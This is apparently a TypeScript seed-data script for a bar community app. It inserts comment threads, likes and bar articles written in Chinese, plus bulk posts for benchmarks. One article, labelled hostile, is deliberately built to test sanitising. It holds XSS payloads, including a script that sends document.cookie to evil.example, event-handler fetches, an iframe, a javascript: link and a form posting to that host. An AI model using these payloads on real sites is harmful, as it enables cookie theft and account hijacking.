// Seed data of the community and discover family: comment threads two levels deep on the seeded
// posts (by users and by the bars), likes of comments, and bars' articles with pictures and
// formatting, one of them hostile markup that the app must draw without running anything.
import type { Database } from 'better-sqlite3'
import type { Db } from '../data/database'
import type { Clock } from '../lib/clock'
import { createRng } from '../lib/random'

const MINUTE = 60_000
const HOUR = 60 * MINUTE
const DAY = 24 * HOUR

const COMMENTS = [
  '看起来好棒，周末约起！',
  '这家的特调我也喝过，确实惊艳。',
  '求问卡座要提前多久订？',
  '照片拍得好有氛围感～',
  '乐队是哪一支？下次想去听。',
  '羡慕了，我也想去坐坐。',
  '老板人超好，强烈推荐。',
  '下次带上我！',
  '这个灯光绝了，是哪个角落？',
  '燕麦世涛 +1，真的好喝。',
]
const REPLIES = [
  '一般提前一天就可以啦。',
  '周五晚上的那支，叫夜航。',
  '好呀，约！',
  '靠窗那一排，视野最好。',
  '同感，已经去了三次了。',
  '哈哈下次一起。',
  '谢谢推荐，记下了。',
]
const BAR_REPLIES = ['感谢喜欢，期待您再次光临！', '卡座建议提前一天预订哦～', '本周五还有乐队专场，欢迎再来！']

/**
 * `body` is a function because the markup depends on the bar an article lands on: its id goes into
 * the picture addresses and its name into the text. It runs at insertion, and the HTML it returns
 * is stored as it stands.
 */
interface Article {
  title: string
  body: (barId: number, bar: string) => string
}

const pic = (barId: number, n: number) => `<p><img src="/img/bar/${barId}/${n}.svg" alt="${n}" /></p>`

const ARTICLES: Article[] = [
  {
    title: '周五乐队之夜：爵士与蓝调专场',
    body: (id, bar) =>
      `<h2>本周五 21:00 开唱</h2><p>${bar}邀请到本地爵士乐队驻场演出，<strong>预订卡座送特调一杯</strong>。</p>` +
      pic(id, 1) +
      `<ul><li>21:00 第一场：经典爵士</li><li>22:30 第二场：蓝调即兴</li></ul><p>座位有限，建议提前预订。</p>`,
  },
  {
    title: '秋季限定：桂花乌龙与焦糖苹果',
    body: (id) =>
      `<p>三款<em>季节限定</em>鸡尾酒上新：</p><ol><li>桂花乌龙 Highball</li><li>焦糖苹果 Sour</li><li>栗子奶油 Flip</li></ol>` +
      pic(id, 2) +
      `<blockquote>调酒师说：秋天的味道，要慢慢喝。</blockquote>`,
  },
  {
    title: '周年庆：全场饮品第二杯半价',
    body: (id, bar) =>
      `<p>${bar}三周年啦！活动期间<strong>全场饮品第二杯半价</strong>，生日当天到店再送小蛋糕。</p>` +
      pic(id, 1) +
      pic(id, 3) +
      `<p style="color:#c9a8ff">活动时间：本月 1 日至 15 日。</p>`,
  },
  {
    title: '精酿酒头更新：燕麦世涛回归',
    body: (id) =>
      `<p>本周酒头：</p><table><tr><th>酒款</th><th>风格</th></tr><tr><td>夜航</td><td>燕麦世涛</td></tr>` +
      `<tr><td>晨雾</td><td>新英格兰 IPA</td></tr></table>` +
      pic(id, 2) +
      `<p>更多酒单请到店查看，或访问<a href="https://example.com/menu">线上酒单</a>。</p>`,
  },
  {
    title: '威士忌品鉴会报名开启',
    // The last paragraph is one unbroken word of over seventy letters, which overflows a narrow
    // screen unless the page may break inside a word.
    body: (id) =>
      `<p>单一麦芽爱好者看过来：本月品鉴会将带来六款苏格兰威士忌。</p>` +
      pic(id, 1) +
      `<p>名额 20 人，<strong>报名请到店咨询</strong>。</p><p>verylongwordsthatshouldbreakanywhereverylongwordsthatshouldbreakanywhere</p>`,
  },
  {
    title: '露台开放：晚风与城市夜景',
    body: (id) => `<p>天气转凉，露台座位重新开放。</p>${pic(id, 2)}<p>推荐搭配：冰镇起泡酒。</p>`,
  },
]

/** The article whose markup tries everything a page must not run. */
const HOSTILE: Article = {
  title: '神秘嘉宾之夜（特别活动）',
  // Each piece tries another way in: a script element, event-handler attributes, a frame, a
  // `javascript:` link, a style element and a form. Two of them show at once if they take effect:
  // an alert pops up, or `body{display:none}` blanks the page. The first paragraph is harmless
  // text that should still be readable.
  body: (id) =>
    `<p>本周六神秘嘉宾空降，到场即可参与抽奖。</p>` +
    `<script>alert('xss');fetch('https://evil.example/steal?c='+document.cookie)</script>` +
    `<img src="/img/bar/${id}/1.svg" onerror="alert('onerror')" onload="fetch('https://evil.example/load')" alt="现场" />` +
    `<img src="x" onerror="alert('broken')" />` +
    `<iframe src="https://evil.example/frame" width="300" height="200"></iframe>` +
    `<p><a href="javascript:alert('link')">点击领取福利</a></p>` +
    `<p onclick="alert('click')">名额有限，先到先得。</p>` +
    `<style>body{display:none}</style>` +
    `<form action="https://evil.example/form"><input name="x" /></form>`,
}

export function seedCommunity(db: Database, clock: Clock) {
  // All random choices below draw from this one generator, which starts from a fixed number.
  // Adding, removing or reordering a draw shifts every later one, and so changes the seeded
  // threads and articles after it.
  const rng = createRng(909)
  const now = clock.now()
  // the seeded people show bitmap avatars, as the photos people choose are: the feed draws dozens at once
  db.prepare(
    `UPDATE users SET head_img = substr(head_img, 1, length(head_img) - 4) || '.png'
     WHERE head_img GLOB '/img/avatar/[0-9]*.svg'`,
  ).run()
  // Only identity 1 is picked from, so waiters, who are stored with identity 2, do not turn up as
  // commenters.
  const users = (db.prepare('SELECT id FROM users WHERE identity = 1 ORDER BY id').all() as { id: number }[]).map(
    (u) => u.id,
  )
  const posts = db
    .prepare('SELECT id, publisher_type, publisher_id, bar_id, create_time FROM dynamics ORDER BY id')
    .all() as {
    id: number
    publisher_type: number
    publisher_id: number
    bar_id: number
    create_time: string
  }[]
  const insert = db.prepare(
    `INSERT INTO dynamic_comments (dynamic_id, comment_type, owner_comment_id, last_comment_id, from_user_type,
       from_user_id, to_user_type, to_user_id, content, like_count, create_time) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`,
  )
  const likeComment = db.prepare(
    'INSERT OR IGNORE INTO dynamic_comment_likes (user_id, comment_id, create_time) VALUES (?, ?, ?)',
  )

  for (const p of posts) {
    // The stored time is text without a zone and is read as UTC+8: '2024-05-01 20:00:00' becomes
    // 12:00 UTC. Text that does not parse gives NaN, which `||` turns into one day ago.
    const base = Date.parse(p.create_time.replace(' ', 'T') + '+08:00') || now - DAY
    // A pair of user type and id, where 1 is a user and 2 a bar. For a bar's post the id comes
    // from `bar_id`, not from `publisher_id`.
    const author: [number, number] = p.publisher_type === 1 ? [1, p.publisher_id] : [2, p.bar_id]
    const firsts = rng.int(0, 4)
    // a comment thread stays in the past: every time is before now
    let at = base
    // Each call moves the shared `at` forward, so comments and replies of one post come out in
    // time order. Near the present the cap takes over: ten minutes before now, a step of 60
    // minutes lands on one minute before now, and every later comment of that post gets this same
    // time.
    const step = () => {
      at = Math.min(at + rng.int(5, 240) * MINUTE, now - MINUTE)
      return clock.text(at)
    }
    for (let i = 0; i < firsts; i++) {
      const who = rng.pick(users)
      const likes = rng.int(0, 30)
      const first = Number(
        insert.run(p.id, 1, null, null, 1, who, author[0], author[1], rng.pick(COMMENTS), likes, step())
          .lastInsertRowid,
      )
      // `step()` ran while the insert's arguments were built, so `at` is already the time of this
      // comment, and the like by user 1 carries the same moment.
      if (rng.chance(0.2)) likeComment.run(1, first, clock.text(at))
      // replies: to the comment, to a reply (the second level), now and then the bar itself
      let last: [number, number, number] = [first, 1, who]
      const replies = rng.int(0, 3)
      for (let r = 0; r < replies; r++) {
        const byBar = rng.chance(0.25)
        const from: [number, number] = byBar ? [2, p.bar_id] : [1, rng.pick(users)]
        // The first reply has only the comment to answer; later ones answer the previous reply
        // about half the time. Only `last_comment_id` and the addressee follow the target.
        // `owner_comment_id` stays `first`, which keeps a chain of replies inside one thread.
        const target = r > 0 && rng.chance(0.5) ? last : ([first, 1, who] as [number, number, number])
        const id = Number(
          insert.run(
            p.id,
            2,
            first,
            target[0],
            from[0],
            from[1],
            target[1],
            target[2],
            byBar ? rng.pick(BAR_REPLIES) : rng.pick(REPLIES),
            rng.int(0, 8),
            step(),
          ).lastInsertRowid,
        )
        last = [id, from[0], from[1]]
      }
    }
  }
  // Counts are taken from the rows, replacing whatever the posts held before, and posts without
  // comments get 0. This has to follow the inserts, and the messages seed, which runs later, adds
  // one for each comment of its own.
  db.prepare(
    'UPDATE dynamics SET comment_count = (SELECT COUNT(*) FROM dynamic_comments c WHERE c.dynamic_id = dynamics.id)',
  ).run()

  // articles of the first bars, newest first in the feed; the hostile one is in the middle
  const bars = db.prepare('SELECT id, bar_name FROM bars ORDER BY id LIMIT 12').all() as {
    id: number
    bar_name: string
  }[]
  const article = db.prepare(
    `INSERT INTO bar_informations (bar_id, title, cover, content, like_count, comment_count, create_time)
     VALUES (?, ?, ?, ?, ?, 0, ?)`,
  )
  // 6 + 6 + 1 + 3 makes 16 articles with the hostile one at index 12. Since later entries are
  // newer, three articles stand above it in the feed.
  const all = [...ARTICLES, ...ARTICLES, HOSTILE, ...ARTICLES.slice(0, 3)]
  const comment = db.prepare(
    `INSERT INTO information_comments (information_id, comment_type, owner_comment_id, last_comment_id, from_user_type,
       from_user_id, to_user_type, to_user_id, content, like_count, create_time) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`,
  )
  // Articles go round the bars, so at least one bar must exist. With twelve bars, index 12 wraps
  // to the first, which gets the hostile article as its second.
  all.forEach((a, i) => {
    const bar = bars[i % bars.length]
    // Seven hours apart: the first of 16 is 112 hours old and the last 7 hours. That gap leaves
    // room for the comments below, which end less than two hours after their article.
    const at = now - (all.length - i) * 7 * HOUR
    const id = Number(
      article.run(
        bar.id,
        a.title,
        `/img/bar/${bar.id}/${(i % 3) + 1}.svg`,
        a.body(bar.id, bar.bar_name),
        rng.int(0, 200),
        clock.text(at),
      ).lastInsertRowid,
    )
    // The comparison is by object identity, so the hostile article has exactly one comment
    // whatever the generator gives, and no draw is made for it here.
    const n = a === HOSTILE ? 1 : rng.int(0, 4)
    for (let k = 0; k < n; k++) {
      const who = rng.pick(users)
      const t = at + (k + 1) * 20 * MINUTE
      const first = Number(
        comment.run(id, 1, null, null, 1, who, 2, bar.id, rng.pick(COMMENTS), rng.int(0, 20), clock.text(t))
          .lastInsertRowid,
      )
      // The bar answers the comment, and then the commenter may answer the bar. Both rows keep
      // `first` as owner, while the second points at `reply` as the one it answers. For a comment
      // at 20:00 they fall at 20:10 and 20:25, so the next comment, at 20:20, lies between them.
      if (rng.chance(0.6)) {
        const reply = Number(
          comment.run(id, 2, first, first, 2, bar.id, 1, who, rng.pick(BAR_REPLIES), 0, clock.text(t + 10 * MINUTE))
            .lastInsertRowid,
        )
        if (rng.chance(0.5)) {
          comment.run(id, 2, first, reply, 1, who, 2, bar.id, rng.pick(REPLIES), 0, clock.text(t + 25 * MINUTE))
        }
      }
    }
  })
  db.prepare(
    `UPDATE bar_informations SET comment_count =
       (SELECT COUNT(*) FROM information_comments c WHERE c.information_id = bar_informations.id)`,
  ).run()
}

/** the bench and tests may add this many posts in one call */
export const MAX_SEEDED_POSTS = 2000

/** How many more posts the database may take before it holds `max`. */
export async function postRoom(db: Db, max: number): Promise<number> {
  // The type argument only tells the compiler what to expect. PostgreSQL's driver returns a count
  // as a string, hence the `Number()` below.
  const { n } = await db
    .selectFrom('dynamics')
    .select((eb) => eb.fn.countAll<number>().as('n'))
    .executeTakeFirstOrThrow()
  // A database already past the limit has room for 0, not a negative number: `max` 100 with 130
  // posts gives 0.
  return Math.max(0, max - Number(n))
}

/** Many more posts with pictures at once (benchmarks and tests), one a minute up to now. */
export async function seedMorePosts(db: Db, clock: Clock, count: number): Promise<void> {
  const bars = (await db.selectFrom('bars').select('id').orderBy('id').execute()).map((b) => b.id)
  const users = (await db.selectFrom('users').select('id').where('identity', '=', 1).orderBy('id').execute()).map(
    (u) => u.id,
  )
  // Post `i` is `count - i` minutes old, so the first is `count` minutes back and the last one
  // minute, none of them in the future.
  const base = clock.now() - count * 60_000
  // One transaction for the whole batch: if any insert or update fails, none of the posts stay.
  await db.transaction().execute(async (trx) => {
    for (let i = 0; i < count; i++) {
      // The pictures are chosen from the post's id, which is known only after the insert. The row
      // therefore starts with an empty list, and the update below fills it in.
      const { id } = await trx
        .insertInto('dynamics')
        .values({
          publisher_type: 1,
          publisher_id: users[i % users.length],
          bar_id: bars[i % bars.length],
          content: `第${i + 1}条打卡：今晚的氛围刚刚好，和朋友们一起听歌喝酒。`,
          picture_list: '[]',
          like_count: (i * 7) % 97,
          comment_count: (i * 3) % 23,
          create_time: clock.text(base + i * 60_000),
        })
        .returning('id')
        .executeTakeFirstOrThrow()
      // Six posts in a row have 1, 3, 2, 6, 4 and 9 pictures. The covers are neighbours in the
      // list of bars: with 12 bars, id 5 starts at 35 % 12 = 11 and goes on with 0, 1 and so on. A
      // post repeats a cover only when it has more pictures than there are bars.
      const n = [1, 3, 2, 6, 4, 9][i % 6]
      // bitmaps, as the photos guests upload are: the covers of bars that exist, so each one loads
      const list = Array.from({ length: n }, (_, k) => `/img/cover/${bars[(id * 7 + k) % bars.length]}.png`)
      await trx
        .updateTable('dynamics')
        .set({ picture_list: JSON.stringify(list) })
        .where('id', '=', id)
        .execute()
    }
  })
}
